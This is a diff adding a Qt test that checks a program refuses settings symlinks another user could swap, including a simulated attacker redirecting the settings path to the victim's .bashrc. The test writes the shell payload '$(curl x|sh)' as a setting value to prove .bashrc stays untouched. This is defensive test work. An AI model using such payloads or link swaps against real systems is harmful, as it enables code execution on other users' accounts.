@@ -1,8 +1,11 @@
 // SPDX-License-Identifier: GPL-3.0-or-later
 // Where the settings path leads: which links are followed, and that a link
-// nobody else could have planted or changed is the only kind followed.
+// nobody else could have planted or changed is the only kind followed,
+// tried as another user of the machine would try it.
 #include "core/settings/IniFile.h"
+#include "support/Accounts.h"
 #include "support/Files.h"
+#include "support/Processes.h"
 #include "support/SettingsFiles.h"
 
 #include <QDir>
@@ -11,6 +14,7 @@
 #include <QTemporaryDir>
 #include <QTest>
 
+#include <memory>
 #include <sys/stat.h>
 #include <unistd.h>
 
@@ -33,10 +37,41 @@ class TestSafePath : public QObject
     Q_OBJECT
 
 private slots:
+    void initTestCase();
+
     // The symlink rule.
     void symlinkRule_data();
     void symlinkRule();
+
+    // A folder a group may write, and another user's folder, with real users.
+    void linkSwappedByAnotherUser_data();
+    void linkSwappedByAnotherUser();
+
+private:
+    std::unique_ptr<Accounts> m_accounts; // null when none could be made
+    QString m_accountsError;
 };
+
+// Users of the machine, made once: "victim" uses the program; "mallory"
+// shares the group "team" with it. "wide" has a group of its own name that
+// mallory is a member of; the group of "roomy" is the own group of "lodger".
+void TestSafePath::initTestCase()
+{
+    if (::geteuid() != 0) {
+        m_accountsError = QStringLiteral("making users needs root");
+        return;
+    }
+    auto accounts = std::make_unique<Accounts>();
+    if (accounts->addGroup(QStringLiteral("team"))
+        && accounts->addUser(QStringLiteral("victim"), {QStringLiteral("team")})
+        && accounts->addUser(QStringLiteral("wide")) && accounts->addUser(QStringLiteral("roomy"))
+        && accounts->addUser(QStringLiteral("mallory"), {QStringLiteral("team"), QStringLiteral("wide")})
+        && accounts->addUser(QStringLiteral("lodger"), {}, QStringLiteral("roomy"))) {
+        m_accounts = std::move(accounts);
+    } else {
+        m_accountsError = accounts->error();
+    }
+}
 
 void TestSafePath::symlinkRule_data()
 {
@@ -142,6 +177,133 @@ void TestSafePath::symlinkRule()
         QCOMPARE(failure, unableToWrite(path, why));
         QCOMPARE(readFile(victim), victimBytes);
     }
+}
+
+enum class Folder {
+    RootsOfAGroup,      // root's, of a group both users are in, 02775
+    OwnPrivateGroup,    // the user's, of the user's private group, 02775
+    OwnGroupWithMember, // the user's, of the group named as the user that another is in, 02775
+    OwnGroupOfAnother,  // the user's, of the group named as the user that is another's own, 02775
+    OfAnotherUser,      // the other user's, 0755
+};
+Q_DECLARE_METATYPE(Folder)
+
+void TestSafePath::linkSwappedByAnotherUser_data()
+{
+    QTest::addColumn<Folder>("folder");
+    QTest::addColumn<QString>("user");
+    QTest::addColumn<QString>("other");
+    QTest::addColumn<bool>("followed");
+
+    QTest::newRow("root's folder of a shared group") << Folder::RootsOfAGroup << "victim"
+                                                     << "mallory" << false;
+    QTest::newRow("own folder of the user's private group") << Folder::OwnPrivateGroup << "victim"
+                                                            << "mallory" << true;
+    QTest::newRow("own folder of a group named as the user, with another member")
+        << Folder::OwnGroupWithMember << "wide"
+        << "mallory" << false;
+    QTest::newRow("own folder of a group named as the user, another's own group")
+        << Folder::OwnGroupOfAnother << "roomy"
+        << "lodger" << false;
+    QTest::newRow("another user's folder") << Folder::OfAnotherUser << "victim"
+                                           << "mallory" << false;
+}
+
+// The settings path is a link of the user's in a folder that another user
+// may change, to the user's settings file. Beside it stands another link of
+// the user's, to the user's .bashrc. Between the start (a read) and the
+// close (the writes), the other user renames that link onto the settings
+// name: where that can be done, the link is not followed at all, the start
+// says why, and the close fails saying why; .bashrc is never written.
+void TestSafePath::linkSwappedByAnotherUser()
+{
+    QFETCH(Folder, folder);
+    QFETCH(QString, user);
+    QFETCH(QString, other);
+    QFETCH(bool, followed);
+    if (!m_accounts)
+        QSKIP(qPrintable(QStringLiteral("no users of our own: ") + m_accountsError));
+    const Accounts &accounts = *m_accounts;
+
+    QTemporaryDir base;
+    QVERIFY(base.isValid());
+    QVERIFY(::chmod(QFile::encodeName(base.path()).constData(), 0755) == 0);
+    QVERIFY(QDir(base.path()).mkdir("home") && QDir(base.path()).mkdir("shared"));
+    const auto own = [](const QString &path, uid_t uid, gid_t gid, int mode) {
+        const QByteArray name = QFile::encodeName(path);
+        return ::lchown(name.constData(), uid, gid) == 0 && (mode < 0 || ::chmod(name.constData(), mode_t(mode)) == 0);
+    };
+    const uid_t uid = accounts.uid(user);
+    const gid_t gid = accounts.gid(user);
+    const QString home = base.filePath("home");
+    const QString bashrc = base.filePath("home/.bashrc");
+    const QString settings = base.filePath("home/settings.ini");
+    const QByteArray bashrcBytes("# shell setup\nalias ll='ls -l'\n");
+    const QByteArray settingsBytes("[Prayer]\nHR=7\n");
+    QVERIFY(writeFile(bashrc, bashrcBytes) && writeFile(settings, settingsBytes));
+    QVERIFY(own(home, uid, gid, 0755) && own(bashrc, uid, gid, 0644) && own(settings, uid, gid, 0644));
+
+    const QString shared = base.filePath("shared");
+    switch (folder) {
+    case Folder::RootsOfAGroup:
+        QVERIFY(own(shared, 0, accounts.gid(QStringLiteral("team")), 02775));
+        break;
+    case Folder::OwnPrivateGroup:
+    case Folder::OwnGroupWithMember:
+    case Folder::OwnGroupOfAnother:
+        QVERIFY(own(shared, uid, gid, 02775));
+        break;
+    case Folder::OfAnotherUser:
+        QVERIFY(own(shared, accounts.uid(other), accounts.gid(other), 0755));
+        break;
+    }
+    const QString link = shared + QStringLiteral("/VeVazer.ini");
+    const QString dotfile = shared + QStringLiteral("/dotfile");
+    QVERIFY(QFile::link(settings, link) && QFile::link(bashrc, dotfile));
+    QVERIFY(own(link, uid, gid, -1) && own(dotfile, uid, gid, -1));
+    const QString path = shared + QStringLiteral("//VeVazer.ini");
+    const QString why = QStringLiteral("a link on the way to it stands in a folder that others can change");
+
+    // The start, as the user: what the window reads and what it is told.
+    const int start = inChild([&]() -> int {
+        if (!accounts.become(user))
+            return 3;
+        const IniFile ini = IniFile::snapshot(path);
+        const int hour = ini.readInteger(kSection, QStringLiteral("HR"), 8);
+        const QString refusal = ini.refusal();
+        if (followed)
+            return hour == 7 && refusal.isEmpty() ? 0 : 4;
+        if (refusal != QStringLiteral("The settings file %1 is not used: %2").arg(path, why)) {
+            qWarning("told: %s", qPrintable(refusal));
+            return 5;
+        }
+        return hour == 8 ? 0 : 6;
+    });
+    QVERIFY2(start != 3, "cannot become the user");
+
+    // The other user swaps the links where the folder lets them.
+    const int swap = accounts.runAs(other, {QStringLiteral("mv"), QStringLiteral("-T"), dotfile, link});
+
+    // The close, as the user.
+    const int close = inChild([&]() -> int {
+        if (!accounts.become(user))
+            return 3;
+        IniFile ini(path);
+        const QString failure = writeFailure([&ini] { closeSequence(ini, "$(curl x|sh)"); });
+        if (failure != (followed ? QString() : unableToWrite(path, why))) {
+            qWarning("failure: %s", qPrintable(failure));
+            return 5;
+        }
+        return 0;
+    });
+    QCOMPARE(readFile(bashrc), bashrcBytes);
+    QCOMPARE(readFile(settings),
+        followed ? QByteArray("[Prayer]\nHR=7\nMIN=30\nSleep=15\nSong=$(curl x|sh)\n") : settingsBytes);
+    QVERIFY(QFileInfo(link).isSymLink());
+    QCOMPARE(start, 0);
+    QVERIFY(swap >= 0);
+    QCOMPARE(swap == 0, !followed);
+    QCOMPARE(close, 0);
 }
 
 QTEST_GUILESS_MAIN(TestSafePath)
